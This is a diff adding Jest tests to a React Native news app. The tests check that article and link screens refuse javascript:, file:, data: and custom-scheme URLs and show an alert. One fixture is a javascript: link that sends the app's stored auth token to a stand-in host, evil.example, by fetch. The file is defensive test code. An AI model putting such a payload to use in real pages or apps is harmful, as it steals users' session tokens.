@@ -6,6 +6,7 @@ import { Navigation } from '@/navigation/Navigation';
 import { openedUrls } from '@/platform/linking/fake';
 import { fakeWebViewProps, finishWebViewLoad, startWebViewNavigation } from '@/platform/webView/fake';
 import { newsService, type NewsItem } from '@/services/newsService';
+import { Alert } from '@/ui/Alert';
 
 import { articleHtml } from './articleHtml';
 import { NewsDetailScreen } from './NewsDetailScreen';
@@ -207,6 +208,34 @@ describe('news item screens', () => {
     expect(startWebViewNavigation('https://norvik.vn/b')).toBe(true);
     expect(openedUrls).toEqual([]);
   });
+});
+
+describe('links that are not web pages', () => {
+  const refused = [[{ title: 'Thông báo', message: 'Liên kết không hợp lệ!' }]];
+
+  it('loads no link page whose address fails the check, and says so', () => {
+    const alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
+    const link = "javascript:fetch('//evil.example?t='+localStorage.getItem('token'))";
+    render(<NewsLinkDetailScreen route={{ params: { data: item(2, { mode: 'LINK', link }) } }} />);
+    expect(screen.queryByTestId('newsLink.page')).toBeNull();
+    expect(alert.mock.calls).toEqual(refused);
+  });
+
+  it.each(['rezazurovoze://paymentOrder', 'file:///etc/hosts', 'data:text/html,x'])(
+    'neither loads nor opens %s from an article',
+    (url) => {
+      const alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
+      render(<NewsDetailScreen route={{ params: { data: item(1) } }} />);
+      // A redirect of the first load stays out of the view as well.
+      expect(startWebViewNavigation(url)).toBe(false);
+      act(() => finishWebViewLoad());
+      // Nor does a frame of the page; a navigation of the page itself is refused with a message.
+      expect(startWebViewNavigation(url, { isTopFrame: false })).toBe(false);
+      expect(startWebViewNavigation(url)).toBe(false);
+      expect(openedUrls).toEqual([]);
+      expect(alert.mock.calls).toEqual(refused);
+    },
+  );
 });
 
 describe('article document', () => {
